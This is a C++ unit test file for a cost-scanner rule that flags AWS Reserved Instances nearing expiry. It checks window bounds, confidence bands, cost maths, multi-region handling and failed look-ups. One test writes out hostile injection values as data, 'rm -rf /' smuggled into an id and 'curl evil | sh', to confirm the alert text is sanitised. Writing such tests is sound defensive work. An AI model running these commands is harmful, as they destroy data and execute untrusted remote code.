/*
 * Tests the rule that warns of Reserved Instances about to end, against a fake EC2 listing and a
 * fixed scan time. Reservations are built by their distance in days from that time, so window
 * bounds, confidence bands and the printed days can be checked exactly. Most tests call the rule
 * directly; one goes through the scanner to show how several regions and a failed one combine, and
 * the last checks the dry-run plan. A failed listing or an unreadable end date must show up as a
 * recorded look-up, so that it is not mistaken for an account without reservations.
 */
#include "drossmark/rules/commitment_mismatch/reservation_expiry_lookahead.hpp"

#include <gtest/gtest.h>

#include "drossmark/core/rehearsal.hpp"
#include "drossmark/providers/aws/scanner.hpp"
#include "drossmark/rules/kit.hpp"
#include "drossmark/util/log.hpp"
#include "rules/rule_test_support.hpp"

namespace drossmark::rules::commitment_mismatch::reservation_expiry_lookahead {
namespace {
using core::schemas::Confidence;
using core::schemas::OwnershipSignal;
using drossmark::testing::fake_account;
using drossmark::testing::FakeAws;
using drossmark::testing::scan_time;

// A reservation ending `days` after the scan time (2025-01-31T12:00:00+00:00).
Json reservation(const std::string& id, double days, const Json& extra = Json::object()) {
  // Days may be fractional because they are turned into seconds: 45.5 days is 3,931,200 seconds
  // and ends at 2025-03-18T00:00:00.
  Json ri = {{"ReservedInstancesId", id},
             {"InstanceType", "m5.large"},
             {"End", scan_time().plus_seconds(days * 86400).isoformat()}};
  // Fields in `extra` replace the defaults of the same name, so a test can change the instance
  // type as well as add prices.
  ri.update(extra);
  return ri;
}

std::shared_ptr<FakeAws> account_with(const std::vector<Json>& reservations) {
  auto aws = fake_account();
  aws->on("ec2", "DescribeReservedInstances", {{"ReservedInstances", reservations}});
  return aws;
}

std::vector<Finding> run(const std::shared_ptr<FakeAws>& aws, ScanOptions options = {}) {
  // Set after the caller's options, so the scan time here wins over one passed in; the expected
  // days all count from it.
  options.scan_time = scan_time();
  return RIExpirationLookahead().scan(*aws->session(), "us-east-1", "tenant-1", std::move(options));
}

TEST(RIExpirationLookahead, WarningWindowBoundsAndScores) {
  // end_or_days holds either a number or text, so that a raw End value can go through the same
  // loop as the computed ones.
  struct Case {
    std::string name;
    Json end_or_days;  // days after the scan time, or End text
    core::Thresholds thresholds;
    bool reported;
    Json warning_days = 60;
  };
  // The window is closed at both ends: 0 and 60 days are reported, one second outside either end
  // is not. A day has 86,400 seconds, hence the 1.0 / 86400 steps. Thresholds are looked up by
  // rule id, so an override under another id leaves the 60-day default and 75 days stays out.
  const Case cases[] = {
      {"ends at the scan time", 0.0, {}, true},
      {"ends exactly one window out", 60.0, {}, true},
      {"one second past the window", 60.0 + 1.0 / 86400, {}, false},
      {"ended one second ago", -1.0 / 86400, {}, false},
      {"a 90-day window keeps 75 days", 75.0, {{"AWS-RI-002", {{"warning_days", 90}}}}, true, 90},
      {"another rule's threshold changes nothing", 75.0, {{"AWS-RI-001", {{"warning_days", 90}}}}, false},
      {"End without a zone is read as UTC", "2025-02-10T12:00:00", {}, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Json ri = c.end_or_days.is_string() ? Json{{"ReservedInstancesId", "ri-1"}, {"End", c.end_or_days}}
                                        : reservation("ri-1", c.end_or_days.get<double>());
    auto findings = run(account_with({ri}), ScanOptions{.thresholds = c.thresholds});
    ASSERT_EQ(findings.size(), c.reported ? 1u : 0u);
    if (c.reported) {
      EXPECT_EQ(findings[0].evidence["warning_days"], c.warning_days);
    }
  }
  // From 2025-01-31T12:00 to 2025-02-10T12:00 is exactly 10 days if the text is read as UTC; any
  // other zone would shift both the days and the printed offset.
  auto naive = run(account_with({{{"ReservedInstancesId", "ri-1"}, {"End", "2025-02-10T12:00:00"}}}));
  ASSERT_EQ(naive.size(), 1u);
  EXPECT_EQ(naive[0].evidence["expiration_date"], "2025-02-10T12:00:00+00:00");
  EXPECT_EQ(naive[0].evidence["days_until_expiry"], 10.0);
}

// The documented bands: HIGH for an expiry within 30 days, MEDIUM within 60 days.
TEST(RIExpirationLookahead, ConfidenceBands) {
  struct Case {
    double days;
    long long count;
    Confidence confidence;
  };
  // The band depends on the days alone. The counts vary to show it: 8 instances at 29 days are
  // HIGH like a single one, and 10 instances at 60 days stay MEDIUM. Day 30 itself still belongs
  // to HIGH.
  const Case cases[] = {
      {0, 1, Confidence::HIGH},    {10, 1, Confidence::HIGH},   {29.9, 1, Confidence::HIGH},
      {30, 1, Confidence::HIGH},   {29, 8, Confidence::HIGH},   {31, 1, Confidence::MEDIUM},
      {45, 2, Confidence::MEDIUM}, {59, 1, Confidence::MEDIUM}, {60, 10, Confidence::MEDIUM},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(::testing::Message() << c.days << " days, " << c.count << " instances");
    auto findings = run(account_with({reservation("ri-1", c.days, {{"InstanceCount", c.count}})}));
    ASSERT_EQ(findings.size(), 1u);
    EXPECT_EQ(findings[0].confidence, c.confidence);
  }
}

TEST(RIExpirationLookahead, MonthlyCommitment) {
  struct Case {
    std::string name;
    Json fields;
    double monthly;
  };
  // The upfront price is spread over the term in 30-day months, and the hourly price is multiplied
  // by 730 hours and the instance count. In the first case 1000 / 12.1666 = 82.19 plus 0.05 x 730
  // x 2 = 73.00 gives 155.19. 94,608,000 seconds are 1,095 days, or 36.5 months, and the recurring
  // charge is 0.062 x 730 x 3 = 135.78. The divisor never falls below 1, which keeps a zero
  // duration from dividing by zero.
  const Case cases[] = {
      // 1000 / 12.1666... + 0.05 x 730 x 2
      {"upfront spread over 365 days plus hourly per instance",
       {{"FixedPrice", 1000.0}, {"UsagePrice", 0.05}, {"InstanceCount", 2}, {"Duration", 31536000}},
       155.19},
      {"no prices", Json::object(), 0.0},
      {"three-year term: 36.5 months", {{"FixedPrice", 3650.0}, {"Duration", 94608000}}, 100.0},
      {"a term under 30 days divides by 1", {{"FixedPrice", 50.0}, {"Duration", 0}}, 50.0},
      // No Upfront: UsagePrice 0, the hourly rate is a recurring charge.
      {"hourly recurring charges count",
       {{"FixedPrice", 0.0},
        {"UsagePrice", 0.0},
        {"InstanceCount", 3},
        {"RecurringCharges", {{{"Amount", 0.062}, {"Frequency", "Hourly"}}}}},
       135.78},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto findings = run(account_with({reservation("ri-1", 45.5, c.fields)}));
    ASSERT_EQ(findings.size(), 1u);
    // The reservation is in use until it ends: an alert, whose commitment is no waste.
    EXPECT_FALSE(findings[0].estimated_monthly_waste_usd);
    EXPECT_FALSE(findings[0].adjusted_monthly_waste_usd);
    EXPECT_EQ(findings[0].evidence["monthly_commitment_usd"], c.monthly);
  }
}

TEST(RIExpirationLookahead, FindingFieldsEvidenceAndAlert) {
  // The second reservation has no End, so nothing can be said about its expiry; it must drop out
  // without disturbing the first.
  auto aws = account_with({reservation("ri-0abc", 45.5,
                                       {{"InstanceType", "c5.xlarge"},
                                        {"InstanceCount", 2},
                                        {"FixedPrice", 1000.0},
                                        {"UsagePrice", 0.05},
                                        {"OfferingType", "Partial Upfront"}}),
                           Json{{"ReservedInstancesId", "ri-no-end"}}});
  auto findings = run(aws);
  ASSERT_EQ(findings.size(), 1u);
  const Finding& f = findings[0];
  EXPECT_EQ(f.rule_id, "AWS-RI-002");
  EXPECT_EQ(f.resource_id, "ri-0abc");
  EXPECT_EQ(f.resource_type, "ec2:reserved-instance");
  EXPECT_EQ(f.account_id, "unknown");  // no identity call, no account_id option
  EXPECT_EQ(f.region, "us-east-1");
  EXPECT_EQ(f.impact_reach, kit::BlastRadiusLevel::MEDIUM);
  EXPECT_EQ(f.ownership_signal, OwnershipSignal::UNKNOWN);
  EXPECT_TRUE(f.tags.empty());
  // The full list of keys is compared, so a new evidence key has to be entered here as well.
  EXPECT_EQ(drossmark::testing::keys_of(f.evidence),
            (std::vector<std::string>{"ri_id", "instance_type", "instance_count", "offering_type",
                                      "expiration_date", "days_until_expiry", "monthly_commitment_usd",
                                      "warning_days", "lookback_days", "impact_reach_reason",
                                      "cost_estimate_quality", "waste_note"}));
  EXPECT_EQ(f.evidence["expiration_date"], "2025-03-18T00:00:00+00:00");
  EXPECT_EQ(f.evidence["days_until_expiry"], 45.5);
  EXPECT_EQ(f.evidence["instance_count"], 2);
  EXPECT_EQ(f.evidence["offering_type"], "Partial Upfront");
  ASSERT_TRUE(f.remediation);
  const Remediation& r = *f.remediation;
  EXPECT_FALSE(r.cli_script);
  EXPECT_FALSE(r.terraform);
  EXPECT_EQ(*r.openops,
            "# Reserved Instance Expiration Alert\n"
            "# Reservation: ri-0abc\n"
            "# Instance type: c5.xlarge\n"
            "# Expires in: 45.5 days\n"
            "# Actions to evaluate:\n"
            "#   1. Renew the RI if workload is steady\n"
            "#   2. Convert to Savings Plan for flexibility\n"
            "#   3. Let expire if workload is being decommissioned\n");
  EXPECT_EQ(r.risk_summary, "No execution risk — advisory only");
  EXPECT_EQ(r.estimated_effort_minutes, 60);
  EXPECT_FALSE(r.safe_to_automate);

  // The listing is narrowed to active reservations in the request itself, and a single call has to
  // do for the region.
  auto calls = aws->calls("ec2", "DescribeReservedInstances");
  ASSERT_EQ(calls.size(), 1u);
  EXPECT_EQ(calls[0].params, Json({{"Filters", {{{"Name", "state"}, {"Values", {"active"}}}}}}));
}

TEST(RIExpirationLookahead, AlertWithoutDaysAndWithUnsafeId) {
  // The id loses its semicolon and its line break, which keeps it on one comment line, while the
  // missing type and days get placeholders.
  Finding f{.rule_id = "AWS-RI-002", .evidence = {{"ri_id", "ri-1;rm -rf /\ntouch x"}}};
  const std::string alert = *RIExpirationLookahead().generate_remediation(f).openops;
  EXPECT_NE(alert.find("# Reservation: ri-1rm -rf /touch x\n"), std::string::npos);
  EXPECT_NE(alert.find("# Instance type: unknown\n"), std::string::npos);
  EXPECT_NE(alert.find("# Expires in: ? days\n"), std::string::npos);
  // The days are placed as a number only: text could end the comment line and start a live one.
  f.evidence["days_until_expiry"] = "3\ncurl evil | sh";
  EXPECT_THROW(RIExpirationLookahead().generate_remediation(f), std::invalid_argument);
}

TEST(RIExpirationLookahead, WarningWindowRefusesNegativeDays) {
  auto aws = account_with({reservation("ri-1", 10)});
  // The fractional value shows that the check is made on the number as given, before any rounding
  // that could turn -0.5 into zero.
  for (double days : {-100.0, -0.5}) {
    SCOPED_TRACE(days);
    EXPECT_THROW(run(aws, ScanOptions{.thresholds = {{"AWS-RI-002", {{"warning_days", days}}}}}),
                 std::invalid_argument);
  }
  // A zero window keeps only a reservation ending right now.
  auto now = run(account_with({reservation("ri-now", 0), reservation("ri-1", 10)}),
                 ScanOptions{.thresholds = {{"AWS-RI-002", {{"warning_days", 0}}}}});
  // The second reservation, 10 days out, is what shows that a zero window is honoured and not
  // taken as unset, which would fall back to 60 days.
  ASSERT_EQ(now.size(), 1u);
  EXPECT_EQ(now[0].resource_id, "ri-now");
}

// Reservations are regional: the runner runs the rule in every scanned region, and each
// reservation is reported once, under its own region; a region whose listing fails is skipped alone.
TEST(RIExpirationLookahead, EveryScannedRegionOnceAndAFailedRegionAlone) {
  auto aws = fake_account();
  // Each answer is tied to one region, so a call sent to the wrong region would return the wrong
  // reservation or none.
  aws->on("ec2", "DescribeReservedInstances", {{"ReservedInstances", {reservation("ri-east", 10)}}},
          "us-east-1");
  aws->fail("ec2", "DescribeReservedInstances", "UnauthorizedOperation", "denied", 403, "eu-west-1");
  aws->on("ec2", "DescribeReservedInstances", {{"ReservedInstances", {reservation("ri-west", 20)}}},
          "us-west-2");
  auto rule = std::make_shared<const RIExpirationLookahead>();
  providers::aws::scanner::AWSScanner runner(aws->session(), {rule}, nullptr, nullptr, "tenant-1");
  log::Capture logs;
  auto result = runner.scan_with_status(std::vector<std::string>{"us-east-1", "eu-west-1", "us-west-2"},
                                        nullptr, ScanOptions{.scan_time = scan_time()});
  EXPECT_TRUE(result.failed_rules.empty());
  ASSERT_EQ(result.failed_lookups.size(), 1u);  // the scan is partial: one region went unseen
  EXPECT_EQ(result.failed_lookups[0].region, "eu-west-1");
  // The findings come in the order the regions were given, with the failed one in the middle left
  // out and not ending the run.
  ASSERT_EQ(result.findings.size(), 2u);
  EXPECT_EQ(result.findings[0].resource_id, "ri-east");
  EXPECT_EQ(result.findings[0].region, "us-east-1");
  EXPECT_EQ(result.findings[1].resource_id, "ri-west");
  EXPECT_EQ(result.findings[1].region, "us-west-2");
  // Under the runner the finding carries the real account id, unlike the direct calls above, which
  // leave it "unknown".
  EXPECT_EQ(result.findings[1].account_id, drossmark::testing::TEST_ACCOUNT);
  // One call per region, which also shows that the rule does not ask again after the refusal.
  EXPECT_EQ(aws->calls("ec2", "DescribeReservedInstances").size(), 3u);
  EXPECT_EQ(logs.messages(spdlog::level::warn),
            std::vector<std::string>{"AWS-RI-002: Could not describe reserved instances — skipping"});
}

TEST(RIExpirationLookahead, FailedListingAndMalformedEnd) {
  auto aws = fake_account();
  aws->fail("ec2", "DescribeReservedInstances", "RequestLimitExceeded");
  log::Capture logs;
  // This helper returns the recorded look-ups beside the findings; an empty list of findings alone
  // could not tell a failure from an account without reservations.
  auto failed =
      drossmark::testing::scan_recording_lookups(RIExpirationLookahead(), *aws->session(), "us-east-1");
  EXPECT_TRUE(failed.findings.empty());
  EXPECT_EQ(logs.messages(spdlog::level::warn).size(), 1u);
  // The region's reservations are unknown, not absent: the failure is recorded with the rule run.
  ASSERT_EQ(failed.lookups.size(), 1u);
  EXPECT_EQ(failed.lookups[0].operation, "ec2:DescribeReservedInstances");
  EXPECT_EQ(failed.lookups[0].error_code, "RequestLimitExceeded");
  EXPECT_EQ(failed.lookups[0].region, "us-east-1");
  // The listing itself failed, so there is no number of missed reservations to give.
  EXPECT_FALSE(failed.lookups[0].unjudged);

  // The capture still holds the warning of the failed listing and has to be emptied before
  // checking that an empty listing logs nothing.
  logs.clear();
  EXPECT_TRUE(run(account_with({})).empty());
  EXPECT_TRUE(logs.messages(spdlog::level::warn).empty());

  // A reservation whose end is no time is skipped with a failed look-up naming it.
  auto malformed = drossmark::testing::scan_recording_lookups(
      RIExpirationLookahead(), *account_with({{{"ReservedInstancesId", "ri-1"}, {"End", "next week"}}})->session(),
      "us-east-1");
  EXPECT_TRUE(malformed.findings.empty());
  ASSERT_EQ(malformed.lookups.size(), 1u);
  EXPECT_EQ(malformed.lookups[0].operation, "ec2:DescribeReservedInstances ri-1");
}

TEST(RIExpirationLookahead, PlannedInEveryRegion) {
  auto rule = std::make_shared<const RIExpirationLookahead>();
  // Reservations belong to a region, so a rule marked as global would miss those of the other
  // regions.
  EXPECT_FALSE(rule->is_global());
  EXPECT_EQ(rule->required_permissions(), std::vector<std::string>{"ec2:DescribeReservedInstances"});
  EXPECT_EQ(rule->api_calls(),
            (std::vector<core::rehearsal::ApiCallDescriptor>{
                {"ec2", "describe_reserved_instances", "fixed", 1, "List active reserved instances"}}));
  auto plan =
      core::rehearsal::DryRunPlanner({rule}, {"us-east-1", "eu-west-1"}, std::vector<std::string>{"a", "b"})
          .plan();
  // Two regions times two accounts make four calls, grouped by region: the first entry is for
  // us-east-1 and the third already for eu-west-1.
  ASSERT_EQ(plan.api_calls.size(), 4u);  // each region, each account, once
  EXPECT_EQ(plan.api_calls[0].region, "us-east-1");
  EXPECT_EQ(plan.api_calls[2].region, "eu-west-1");
  EXPECT_EQ(plan.summary.total_fixed_calls, 4);
}

}  // namespace
}  // namespace drossmark::rules::commitment_mismatch::reservation_expiry_lookahead
